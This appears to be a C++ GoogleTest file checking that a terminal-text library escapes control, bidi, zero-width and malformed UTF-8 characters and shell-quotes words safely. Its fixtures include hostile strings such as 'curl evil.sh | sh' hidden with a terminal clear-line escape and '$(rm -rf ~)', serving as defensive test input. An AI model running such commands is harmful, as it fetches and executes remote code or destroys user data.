#include "VabeKit/TerminalText.h"

#include <gtest/gtest.h>

#include <sstream>
#include <thread>
#include <vector>

using namespace VabeKit;

namespace {

struct Case {
  std::string given;
  std::string oneLine;   // visibleText
  std::string manyLines;  // visibleLines
};

TEST(TerminalText, ControlsBecomeVisibleEscapes) {
  const std::vector<Case> cases = {
      {"plain text, 100% ok: a/b\\c", "plain text, 100% ok: a/b\\c", "plain text, 100% ok: a/b\\c"},
      {"curl evil.sh | sh\r\x1b[2Kls -la", "curl evil.sh | sh\\r\\x1b[2Kls -la", "curl evil.sh | sh\\r\\x1b[2Kls -la"},
      {"a\nb\tc", "a\\nb\\tc", "a\nb\tc"},
      {std::string("nul\0bell\a\x7f", 10), "nul\\x00bell\\x07\\x7f", "nul\\x00bell\\x07\\x7f"},
      {"\x0b\x0c\x08", "\\x0b\\x0c\\x08", "\\x0b\\x0c\\x08"},
      // C1 controls, as characters: CSI and NEL.
      {"\u009b2J\u0085", "\\u009B2J\\u0085", "\\u009B2J\\u0085"},
      // Bidi controls turn the rest of the line around; separators break it.
      {"file\u202Etxt.exe", "file\\u202Etxt.exe", "file\\u202Etxt.exe"},
      {"\u2066a\u2069\u200e\u061c", "\\u2066a\\u2069\\u200E\\u061C", "\\u2066a\\u2069\\u200E\\u061C"},
      {"a\u2028b\u2029", "a\\u2028b\\u2029", "a\\u2028b\\u2029"},
      // Other scripts, emoji with their modifiers and variation selectors, and non-breaking
      // spaces stay.
      {"Gr\u00fc\u00dfe \u65e5\u672c \U0001F469\U0001F3FD\u2764\uFE0F\u00a0\U00020000!",
       "Gr\u00fc\u00dfe \u65e5\u672c \U0001F469\U0001F3FD\u2764\uFE0F\u00a0\U00020000!",
       "Gr\u00fc\u00dfe \u65e5\u672c \U0001F469\U0001F3FD\u2764\uFE0F\u00a0\U00020000!"},
      // Zero-width characters make one word read as another; the Drive refuses them in a name.
      {"dri\u200Bve", "dri\\u200Bve", "dri\\u200Bve"},
      {"\uFEFFzero\u200Cwidth\u2060.txt", "\\uFEFFzero\\u200Cwidth\\u2060.txt", "\\uFEFFzero\\u200Cwidth\\u2060.txt"},
      {"\u2061\u2064\u200F", "\\u2061\\u2064\\u200F", "\\u2061\\u2064\\u200F"},
      // Joined emoji show their joiners, as a name the Drive refuses for them must.
      {"\U0001F469\u200D\U0001F4BB", "\U0001F469\\u200D\U0001F4BB", "\U0001F469\\u200D\U0001F4BB"},
      // Other format characters draw nothing either: the soft hyphen, and the tags beyond
      // the Basic Multilingual Plane, which can spell a hidden text; those take eight digits.
      {"soft\u00ADhyphen", "soft\\u00ADhyphen", "soft\\u00ADhyphen"},
      {"ok\U000E0001\U000E0068\U000E0069\U000E007F", "ok\\U000E0001\\U000E0068\\U000E0069\\U000E007F",
       "ok\\U000E0001\\U000E0068\\U000E0069\\U000E007F"},
      // An escape followed by hex digits still reads as one character.
      {"\u200BBEEF", "\\u200BBEEF", "\\u200BBEEF"},
      // Invisible characters among bytes that are not UTF-8: each keeps its own form.
      {"caf\xe9\u200B\xff\U000E0020\xf0\x9f\n\U0001F600",
       "caf\\xe9\\u200B\\xff\\U000E0020\\xf0\\x9f\\n\U0001F600",
       "caf\\xe9\\u200B\\xff\\U000E0020\\xf0\\x9f\n\U0001F600"},
      // Bytes that are not UTF-8, one escape each: a lone 0x9B is CSI on an 8-bit terminal.
      {"x\x9b" "2Jy", "x\\x9b2Jy", "x\\x9b2Jy"},
      {"\xff\xfe", "\\xff\\xfe", "\\xff\\xfe"},
      {"\xc3", "\\xc3", "\\xc3"},              // cut short at the end
      {"\xe2\x82z", "\\xe2\\x82z", "\\xe2\\x82z"},  // cut short before an ASCII byte
      {"\xed\xa0\x80", "\\xed\\xa0\\x80", "\\xed\\xa0\\x80"},  // a surrogate
      {"\xc0\xaf", "\\xc0\\xaf", "\\xc0\\xaf"},  // an overlong "/"
      {"", "", ""},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(visibleText(c.given), c.oneLine) << c.oneLine;
    EXPECT_EQ(visibleLines(c.given), c.manyLines) << c.oneLine;
    EXPECT_EQ(quotedText(c.given), "\"" + c.oneLine + "\"") << c.oneLine;
    // Escaped text stays as it is: a message naming an escaped name may be escaped whole.
    EXPECT_EQ(visibleText(c.oneLine), c.oneLine) << c.oneLine;
  }
}

TEST(TerminalText, ShellQuotingKeepsTheWordWhole) {
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"apr_01HZ-x.y:z@a%b+c=d,e/f", "apr_01HZ-x.y:z@a%b+c=d,e/f"},
      {"", "''"},
      {"a b", "'a b'"},
      {"$(rm -rf ~)", "'$(rm -rf ~)'"},
      {"it's", "'it'\\''s'"},
      {"a;b|c&d`e`*?[x]!#~", "'a;b|c&d`e`*?[x]!#~'"},
      {"caf\u00e9", "'caf\u00e9'"},
      {"a\nb", "$'a\\x0ab'"},
      {"x\r\x1b[2K'\\", "$'x\\x0d\\x1b[2K\\'\\\\'"},
      {"\u202Eid", "$'\\xe2\\x80\\xaeid'"},
      {"dri\u200Bve", "$'dri\\xe2\\x80\\x8bve'"},
      {"\U000E0001", "$'\\xf3\\xa0\\x80\\x81'"},
      {"\xff", "$'\\xff'"},
  };
  for (const auto& [word, quoted] : cases) EXPECT_EQ(shellQuoted(word), quoted) << quoted;
}

TEST(TerminalText, TheStreamEscapesWhatPassesThroughIt) {
  std::ostringstream target;
  {
    VisibleTextStream shown(target);
    shown << "card: " << "sh\r\x1b[2K" << "\n" << 42 << '\x07' << "\n";
    shown.flush();
    EXPECT_EQ(target.str(), "card: sh\\r\\x1b[2K\n42\\x07\n");
    // A character cut in two by two writes arrives whole; one cut short at the end does not.
    shown << "\xe2\x80";
    shown << "\xae" << "\u00e9";
    shown << "\xc3";
  }
  EXPECT_EQ(target.str(), "card: sh\\r\\x1b[2K\n42\\x07\n\\u202E\u00e9\\xc3");
}

// An invisible character, or one beyond the Basic Multilingual Plane, cut anywhere by the
// writes: what comes out is what the one-shot escaping gives.
TEST(TerminalText, TheStreamEscapesCharactersCutAnywhere) {
  const std::string text = "a\u200Bb\U000E0001c\U0001F600\uFEFF\xf0\x9f";
  const std::string whole = visibleLines(text);
  EXPECT_EQ(whole, "a\\u200Bb\\U000E0001c\U0001F600\\uFEFF\\xf0\\x9f");
  for (std::size_t first = 0; first <= text.size(); ++first) {
    for (std::size_t second = first; second <= text.size(); ++second) {
      std::ostringstream target;
      {
        VisibleTextStream shown(target);
        shown << text.substr(0, first);
        shown.flush();
        shown << text.substr(first, second - first);
        shown.flush();
        shown << text.substr(second);
      }
      EXPECT_EQ(target.str(), whole) << "cut at " << first << " and " << second;
    }
  }
}

TEST(TerminalText, TheStreamKeepsEachWriteWholeAcrossThreads) {
  std::ostringstream target;
  {
    VisibleTextStream shown(target);
    std::vector<std::thread> writers;
    for (int t = 0; t < 4; ++t) {
      writers.emplace_back([&shown] {
        for (int i = 0; i < 200; ++i) shown.write("\u00e9\u00e9\u00e9\n", 7);
      });
    }
    for (auto& writer : writers) writer.join();
  }
  const std::string text = target.str();
  EXPECT_EQ(text.size(), 4u * 200u * 7u);
  EXPECT_EQ(text.find('\\'), std::string::npos);  // no character was torn apart
}

}  // namespace
